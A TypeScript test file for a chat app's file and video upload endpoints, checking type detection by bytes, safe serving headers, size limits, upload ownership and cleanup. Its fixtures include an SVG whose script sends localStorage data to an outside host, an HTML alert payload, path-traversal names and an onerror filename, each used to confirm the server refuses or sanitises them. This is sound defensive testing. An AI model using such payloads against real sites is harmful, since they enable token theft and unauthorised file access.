// @vitest-environment node
import { existsSync, readdirSync } from 'node:fs';
import path from 'node:path';
import { describe, expect, it } from 'vitest';
import { standInPerFile } from './testing/standIn.js';
import { keptUpload } from './uploads.js';

const server = standInPerFile();
const tokens = { amira: 'fixture-token-amira', karim: 'fixture-token-karim' };
type Who = keyof typeof tokens;

const text = (s: string) => new TextEncoder().encode(s);
const withHead = (head: Uint8Array | number[], size = 64) => {
  const bytes = new Uint8Array(size);
  bytes.set(head);
  return bytes;
};
const files = {
  png: withHead([0x89, ...text('PNG\r\n\x1a\n')]),
  gif: withHead(text('GIF89a')),
  mp4: withHead([0, 0, 0, 0x18, ...text('ftypisom')]),
  webm: withHead([0x1a, 0x45, 0xdf, 0xa3]),
  mp3: withHead(text('ID3')),
  svg: text('<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//x?"+localStorage.t)</script></svg>'),
  html: text('<!doctype html><script>alert(1)</script>'),
};

async function api(who: Who, route: string, body: unknown) {
  const reply = await fetch(`${server.url}/api/${route}`, {
    method: 'POST',
    headers: {
      authorization: `Bearer ${tokens[who]}`,
      ...(body instanceof FormData ? {} : { 'content-type': 'application/json' }),
    },
    body: body instanceof FormData ? body : JSON.stringify(body),
  });
  return { status: reply.status, body: (await reply.json()) as Record<string, unknown> };
}

/** Sends a file in a chat message to Karim, as the thread's send form does. */
async function sendFile(bytes: Uint8Array, name: string, type: string) {
  const form = new FormData();
  form.append('user_id', '1002');
  form.append('file[]', new Blob([bytes as Uint8Array<ArrayBuffer>], { type }), name);
  return api('amira', 'Dore-Message', form);
}

const put = (url: string, bytes: Uint8Array, type = 'application/octet-stream') =>
  fetch(url, {
    method: 'PUT',
    headers: { 'content-type': type, 'content-length': String(bytes.length) },
    body: bytes as Uint8Array<ArrayBuffer>,
  });

const media = (name: string) => fetch(`${server.url}/vestra_media/${name}`);

describe('a chat file', () => {
  it.each([
    // [what, bytes, the name and type the client gave, the message's type, the type it is served as]
    ['a picture', files.png, 'p.png', 'image/png', 'img', 'image/png'],
    ['a moving picture', files.gif, 'p.gif', 'image/gif', 'gif', 'image/gif'],
    ['a voice message recorded as WebM', files.webm, 'v.webm', 'audio/webm', 'voice', 'audio/webm'],
    ['a voice message recorded as MP4', files.mp4, 'v.m4a', 'audio/mp4', 'voice', 'audio/mp4'],
    ['a picture named as a song', files.png, 'song.mp3', 'audio/mpeg', 'img', 'image/png'],
  ])('%s is kept and served to both with the same bytes', async (_what, bytes, name, type, kind, served) => {
    const sent = await sendFile(bytes, name, type);
    expect(sent.status).toBe(200);
    const message = sent.body.message as { type: string; albums: Array<{ file: string }> };
    expect(message.type).toBe(kind);
    const file = message.albums[0]!.file;
    expect(file).toMatch(/^chat\/\d+-[0-9a-f]+\.\w+$/);
    const reply = await media(file);
    expect(reply.status).toBe(200);
    expect(reply.headers.get('content-type')).toBe(served);
    expect(reply.headers.get('x-content-type-options')).toBe('nosniff');
    expect(reply.headers.get('content-security-policy')).toMatch(/default-src 'none'.*sandbox/);
    expect(new Uint8Array(await reply.arrayBuffer())).toEqual(bytes);
  });

  it.each([
    ['an SVG with a script', files.svg, 'x.svg', 'image/svg+xml'],
    ['an SVG sent as a picture', files.svg, 'x.png', 'image/png'],
    ['an HTML page sent as a video', files.html, 'x.mp4', 'video/mp4'],
    ['an HTML page with a path for a name', files.html, '../../index.html', 'text/html'],
  ])('refuses %s', async (_what, bytes, name, type) => {
    const sent = await sendFile(bytes, name, type);
    expect([sent.status, sent.body.message]).toEqual([422, 'This kind of file cannot be sent.']);
  });

  it('never keeps the name the client gave', async () => {
    const sent = await sendFile(files.png, '<img onerror=x>..%2f.png', 'image/png');
    const file = (sent.body.message as { albums: Array<{ file: string }> }).albums[0]!.file;
    expect(file).not.toMatch(/[<>]|\.\.|img/);
  });
});

describe('a chat video', () => {
  const link = async (size: number, who: Who = 'amira') =>
    (await api(who, 'chatVideo', { name: 'clip.mp4', type: 'video/mp4', size })).body as {
      upload_url: string;
      name: string;
    };

  it('of 10 MiB streams to its link past the body limit and plays with its checked type', async () => {
    const big = withHead([0, 0, 0, 0x18, ...text('ftypisom')], 10 * 1024 * 1024);
    const given = await link(big.length);
    expect((await put(given.upload_url, big, 'video/mp4')).status).toBe(200);
    const sent = await api('amira', 'Dore-Message', { user_id: 1002, video_name: given.name });
    expect(sent.status).toBe(200);
    const range = await fetch(`${server.url}/vestra_media/${given.name}`, {
      headers: { range: 'bytes=4-11' },
    });
    expect([range.status, range.headers.get('content-type')]).toEqual([206, 'video/mp4']);
    expect(new TextDecoder().decode(await range.arrayBuffer())).toBe('ftypisom');
  });

  it.each([
    ['an SVG', files.svg, 415],
    ['an HTML page', files.html, 415],
  ])('refuses %s at its link', async (_what, bytes, status) => {
    const given = await link(bytes.length);
    expect((await put(given.upload_url, bytes, 'video/mp4')).status).toBe(status);
    expect((await api('amira', 'Dore-Message', { user_id: 1002, video_name: given.name })).status).toBe(422);
  });

  it('refuses more bytes than its link announced', async () => {
    const given = await link(16);
    const more = await fetch(given.upload_url, { method: 'PUT', body: files.mp4 as Uint8Array<ArrayBuffer> });
    expect(more.status).toBe(413);
  });

  it.each([
    ['a path of its own making', 'chat_videos/../users.json'],
    ['a fixture file', 'chat_videos/intro.mp4'],
    ['a name handed out and never filled', null],
    ['another member’s upload', 'karim'],
  ])('is sent only by a name the member filled, not %s', async (_what, name) => {
    let videoName = name;
    if (name === null) videoName = (await link(64)).name;
    if (name === 'karim') {
      const his = await link(files.mp4.length, 'karim');
      expect((await put(his.upload_url, files.mp4, 'video/mp4')).status).toBe(200);
      videoName = his.name;
    }
    const sent = await api('amira', 'Dore-Message', { user_id: 1002, video_name: videoName });
    expect([sent.status, sent.body.message]).toEqual([422, 'The video is not valid.']);
  });
});

describe('a song or a reel through the upload link', () => {
  const link = async (name: string, type: string, size: number, who: Who = 'amira') =>
    (await api(who, 'generate-upload-link', { name, type, size })).body as {
      upload_url: string;
      name: string;
    };

  it.each([
    ['an SVG named as a song', 'song.svg', 'audio/mpeg', files.svg],
    ['an SVG sent as a video', 'x.svg', 'video/mp4', files.svg],
    ['a picture sent as a song', 'song.mp3', 'audio/mpeg', files.png],
    ['a song sent as a reel', 'clip.mp4', 'video/mp4', files.mp3],
  ])('refuses %s by its bytes', async (_what, name, type, bytes) => {
    const given = await link(name, type, bytes.length);
    expect((await put(given.upload_url, bytes, type)).status).toBe(415);
    expect(keptUpload(server.ctx, given.name)).toBeUndefined();
    expect((await media(given.name)).status).toBe(404);
  });

  it('keeps two members’ songs of the same name apart, and leaves the served file of that name alone', async () => {
    const fixture = new Uint8Array(await (await media('music/amira_oud.wav')).arrayBuffer());
    const mine = withHead(text('ID3\x01'));
    const his = withHead(text('ID3\x02'));
    const a = await link('amira_oud.wav', 'audio/wav', mine.length);
    const b = await link('amira_oud.wav', 'audio/wav', his.length, 'karim');
    expect(a.name).not.toBe(b.name);
    expect(a.name).not.toBe('music/amira_oud.wav');
    expect((await put(a.upload_url, mine, 'audio/wav')).status).toBe(200);
    expect((await put(b.upload_url, his, 'audio/wav')).status).toBe(200);
    expect((await api('amira', 'music/create', { url: a.name, user_id: 1001 })).status).toBe(200);
    expect((await api('karim', 'music/create', { url: b.name, user_id: 1002 })).status).toBe(200);
    expect(new Uint8Array(await (await media(a.name)).arrayBuffer())).toEqual(mine);
    expect(new Uint8Array(await (await media(b.name)).arrayBuffer())).toEqual(his);
    expect(new Uint8Array(await (await media('music/amira_oud.wav')).arrayBuffer())).toEqual(fixture);
    const songs = (await fetch(`${server.url}/api/music/user`, {
      headers: { authorization: `Bearer ${tokens.karim}` },
    }).then((r) => r.json())) as { data: Array<{ name: string }> };
    expect(songs.data.map((s) => s.name)).toContain('amira_oud.wav');
  });

  it('takes a reel of 9 MiB, above the body limit of other requests', async () => {
    const reel = withHead([0, 0, 0, 0x18, ...text('ftypmp42')], 9 * 1024 * 1024);
    const given = await link('trip.mp4', 'video/mp4', reel.length);
    expect((await put(given.upload_url, reel, 'video/mp4')).status).toBe(200);
    expect(keptUpload(server.ctx, given.name)).toMatchObject({ kind: 'video', size: reel.length });
  });
});

describe('the media host', () => {
  it('offers what is not a picture, a sound or a video as a download that runs no script', async () => {
    const reply = await media('app-catalog/catalog.json');
    expect(reply.headers.get('content-disposition')).toBe('attachment');
    expect(reply.headers.get('x-content-type-options')).toBe('nosniff');
  });

  it('keeps uploads on disk, and a reset removes them', async () => {
    const sent = await sendFile(files.png, 'p.png', 'image/png');
    const file = (sent.body.message as { albums: Array<{ file: string }> }).albums[0]!.file;
    const kept = keptUpload(server.ctx, file)!;
    expect(existsSync(kept.file)).toBe(true);
    await fetch(`${server.url}/__dev/reset`, {
      method: 'POST',
      headers: { 'content-type': 'application/json' },
      body: '{}',
    });
    expect(existsSync(kept.file)).toBe(false);
    expect(readdirSync(path.dirname(path.dirname(kept.file)))).toEqual([]);
    expect((await media(file)).status).toBe(404);
  });
});
